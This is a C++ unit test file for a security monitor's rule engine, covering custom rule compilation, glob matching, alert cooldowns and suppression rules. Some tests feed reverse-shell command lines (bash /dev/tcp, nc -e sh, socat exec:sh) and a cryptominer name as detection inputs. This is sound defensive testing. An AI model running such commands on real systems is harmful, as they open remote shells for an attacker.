/*
 * Checks how user-defined rules are compiled from settings, how their glob matchers treat absent
 * and present fields, and how custom rules and suppression rules behave inside the rule engine.
 * Each fixture test builds a fresh engine from a RulesConfig, passes built events through eval one
 * at a time, and inspects the returned alerts and the engine's cooldown table. The suppression
 * tests show that a dropped alert leaves no cooldown of its own: the key goes back to the time it
 * held before.
 */
#include "security/rules/custom_rules.hpp"

#include <gtest/gtest.h>

#include "security/rules/rule_fixture.hpp"

namespace tw {
namespace {

// Sets only the id, the action glob and an optional process glob; severity, description, notify,
// user and command keep CustomRule's defaults.
CustomRule custom(std::string id, std::string action, std::string process = "") {
    CustomRule r;
    r.id = std::move(id);
    r.action = std::move(action);
    r.process = std::move(process);
    return r;
}

// The rule without an id and the rule whose action, process and command are all empty are dropped.
// The other four stay in input order.
TEST(CompileCustomRules, SkipsUnusableEntriesAndReadsSeverities) {
    CustomRule no_id = custom("", "process.*");
    CustomRule no_matcher = custom("quiet", "");
    no_matcher.description = "has no pattern";
    CustomRule crit = custom("a", "x");
    crit.severity = "CRIT";
    CustomRule word = custom("b", "x");
    word.severity = "Critical";
    CustomRule bad = custom("c", "x");
    bad.severity = "urgent";
    CustomRule only_command;
    only_command.id = "d";
    only_command.command = "*-enc *";
    const auto compiled = compile_custom_rules({no_id, no_matcher, crit, word, bad, only_command});
    ASSERT_EQ(compiled.size(), 4u);
    EXPECT_EQ(compiled[0].id, "a");
    // "CRIT" maps to Critical, while severity_text keeps the spelling as written.
    EXPECT_EQ(compiled[0].severity, Severity::Critical);
    EXPECT_EQ(compiled[0].severity_text, "CRIT");
    // "Critical" is read without regard to case. The unknown word "urgent" in the next rule yields
    // Medium.
    EXPECT_EQ(compiled[1].severity, Severity::Critical);
    EXPECT_EQ(compiled[2].severity, Severity::Medium);
    // A command pattern on its own is enough of a matcher to keep the rule.
    EXPECT_EQ(compiled[3].command, "*-enc *");
}

TEST(Matchers, EmptyAcceptsAnythingNonEmptyNeedsAValue) {
    // An empty pattern accepts a field even when it is absent.
    EXPECT_TRUE(matcher_accepts("", std::nullopt));
    EXPECT_TRUE(matcher_accepts("", "x"));
    // A non-empty pattern needs a value, but "*" accepts the empty string.
    EXPECT_FALSE(matcher_accepts("*", std::nullopt));
    EXPECT_TRUE(matcher_accepts("*", ""));
    EXPECT_TRUE(matcher_accepts("10.*", "10.1.2.3"));
    EXPECT_FALSE(matcher_accepts("10.*", "110.1.2.3"));
    // A star is always "any run", also against a literal star in the text.
    EXPECT_TRUE(matcher_accepts("a*b", "a*xb"));
}

using CustomRulesTest = RuleEngineTest;

TEST_F(CustomRulesTest, MatchesActionAndProcessName) {
    RulesConfig rules;
    CustomRule ps1 = custom("ps1", "process.*", "*.ps1");
    CustomRule ps = custom("ps", "process.*", "powershell*");
    ps.description = "PowerShell started";
    ps.severity = "high";
    rules.custom = {ps1, ps};
    configure(rules);

    // The name "powershell.exe" does not fit "*.ps1", so only the rule "ps" fires.
    Event e = process_event("powershell.exe -nop", "powershell.exe");
    e.message = "Executed powershell.exe";
    const auto alerts = eval(e);
    ASSERT_EQ(alerts.size(), 1u);
    // The action is "alert.custom." plus the id, and the rule name in details is "custom." plus
    // the id.
    EXPECT_EQ(alerts[0].action, "alert.custom.ps");
    EXPECT_EQ(alerts[0].severity, Severity::High);
    // The message is the description, a colon, then the message of the triggering event.
    EXPECT_EQ(alerts[0].message, "PowerShell started: Executed powershell.exe");
    EXPECT_EQ(alerts[0].details,
              (nlohmann::json{{"rule", "custom.ps"}, {"trigger_action", "process.start"}, {"notify", true}}));
    // Same action, target and command line: inside the cooldown.
    EXPECT_TRUE(eval(e).empty());
    // The command line is part of the cooldown key, so a different command line fires again at the
    // same time.
    e.process->command_line = "powershell.exe -file x.ps1";
    EXPECT_EQ(eval(e).size(), 1u);
}

TEST_F(CustomRulesTest, AbsentFieldsAlertsNotifyAndSharedIds) {
    RulesConfig rules;
    CustomRule by_user = custom("root-anything", "");
    by_user.user = "root";
    CustomRule on_alerts = custom("alerts", "alert.*");
    CustomRule quiet = custom("quiet", "service.*");
    quiet.notify = false;
    CustomRule twin_a = custom("twin", "package.*");
    CustomRule twin_b = custom("twin", "package.install*");
    twin_b.description = "second";
    rules.custom = {by_user, on_alerts, quiet, twin_a, twin_b};
    configure(rules);

    Event incident = rule_event(Category::Incident, "incident.opened");
    // The rule has an empty action and matches on user alone, so an event without a user fails the
    // match.
    EXPECT_TRUE(eval(incident).empty());  // no user
    // The user pattern "root" accepts "ROOT", so the comparison ignores case.
    incident.user = "ROOT";
    EXPECT_EQ(rule_names(eval(incident)), std::vector<std::string>{"custom.root-anything"});
    // An event in the Alert category matches no custom rule, even one whose action pattern fits.
    EXPECT_TRUE(eval(rule_event(Category::Alert, "alert.bruteforce")).empty());

    const auto quiet_alerts = eval(rule_event(Category::Service, "service.stopped"));
    ASSERT_EQ(quiet_alerts.size(), 1u);
    // notify = false is carried into the alert's details.
    EXPECT_EQ(quiet_alerts[0].details["notify"], false);
    // Without a description, the rule id takes its place as the message prefix.
    EXPECT_EQ(quiet_alerts[0].message, "quiet: message of service.stopped");

    // Two rules with one id share their cooldown key: only the first fires...
    const auto twins = eval(rule_event(Category::Package, "package.installed"));
    ASSERT_EQ(twins.size(), 1u);
    EXPECT_EQ(twins[0].message, "twin: message of package.installed");
    // ...unless there is no cooldown at all.
    rules.alert_cooldown_seconds = 0;
    // A fresh engine is built with a cooldown of 0, so the second twin is no longer blocked by the
    // first.
    configure(rules);
    EXPECT_EQ(eval(rule_event(Category::Package, "package.installed")).size(), 2u);
}

TEST_F(CustomRulesTest, SuppressionDropsMatchingAlertsAndRestoresTheirCooldown) {
    RulesConfig rules;
    SuppressRule lan;
    lan.rule = "new_source";
    lan.src_ip = "10.*";
    rules.suppress = {lan};
    configure(rules);

    // Alice's first address is only recorded and raises no alert.
    ASSERT_TRUE(eval(login_event("session.start", "192.0.2.1", "alice")).empty());  // first address
    EXPECT_TRUE(eval(login_event("session.start", "10.0.0.2", "alice", 10s)).empty());
    // The new_source cooldown key is "user|src_ip", and the suppressed alert left no entry under
    // it.
    EXPECT_FALSE(engine().cooldowns().last_alert("new_source", "alice|10.0.0.2"));
    const auto kept = eval(login_event("session.start", "192.0.2.9", "alice", 20s));
    EXPECT_EQ(rule_names(kept), std::vector<std::string>{"new_source"});
}

TEST_F(CustomRulesTest, SuppressionRestoresThePreviousTime) {
    // The custom rule's key does not hold the user, so bob's alert uses the
    // key alice's alert set; dropping bob's alert gives back alice's time.
    RulesConfig rules;
    rules.custom = {custom("svc", "service.*")};
    SuppressRule bob;
    bob.user = "bob";
    rules.suppress = {bob};
    configure(rules);

    Event e = rule_event(Category::Service, "service.stopped");
    e.user = "alice";
    ASSERT_EQ(eval(e).size(), 1u);
    e.user = "bob";
    e.ts = kRuleT0 + 1000s;
    EXPECT_TRUE(eval(e).empty());
    // The key is built from the action and two empty parts. After bob's alert is dropped, it holds
    // alice's time again, kRuleT0, not kRuleT0 + 1000 s.
    EXPECT_EQ(engine().cooldowns().last_alert("custom.svc", "service.stopped||"), kRuleT0);
    e.user = "alice";
    e.ts = kRuleT0 + 1001s;
    // Because the key holds kRuleT0, alice's alert at +1001 s falls outside the default cooldown
    // and fires.
    EXPECT_EQ(eval(e).size(), 1u);
}

TEST_F(CustomRulesTest, SuppressionFieldsAndProcessRecords) {
    RulesConfig rules;
    // A threshold of 1 makes a single failure raise bruteforce.
    rules.bruteforce_threshold = 1;
    SuppressRule by_process;
    by_process.process = "*";
    SuppressRule shells;
    shells.rule = "reverse_shell";
    shells.parent = "sshd";
    rules.suppress = {by_process, shells};
    configure(rules);

    // A bruteforce alert has no process record, so a process field never
    // matches it.
    EXPECT_EQ(rule_names(eval(login_event("auth.failure", "203.0.113.5", "x"))),
              std::vector<std::string>{"bruteforce"});
    // Every alert with a process record is dropped by the first rule.
    EXPECT_TRUE(eval(process_event("nc 1.2.3.4 53 -e sh", "nc", "sshd")).empty());

    RulesConfig all = rules;
    // A suppression that sets only a reason has no field to narrow it, so it matches every alert.
    all.suppress = {SuppressRule{.reason = "maintenance"}};
    configure(all);
    EXPECT_TRUE(eval(login_event("auth.failure", "203.0.113.5", "x")).empty());
    // The dropped alert leaves the cooldown table empty.
    EXPECT_EQ(engine().cooldowns().size(), 0u);
}

TEST_F(CustomRulesTest, OneSuppressionCoversEveryRowOfARuleName) {
    RulesConfig rules;
    SuppressRule shells;
    // The rule name is matched without regard to case against "reverse_shell".
    shells.rule = "REVERSE_SHELL";
    rules.suppress = {shells};
    configure(rules);
    // Each of these command lines raises reverse_shell alerts, and all of them are dropped.
    for (const char* cl : {"bash -i >& /dev/tcp/1.2.3.4/53 0>&1", "nc 1.2.3.4 53 -e sh", "socat - exec:sh"})
        EXPECT_TRUE(eval(process_event(cl)).empty()) << cl;
    // An alert from a different rule is not affected by the suppression.
    EXPECT_EQ(rule_names(eval(process_event("xmrig"))), std::vector<std::string>{"cryptominer"});
}

}  // namespace
}  // namespace tw
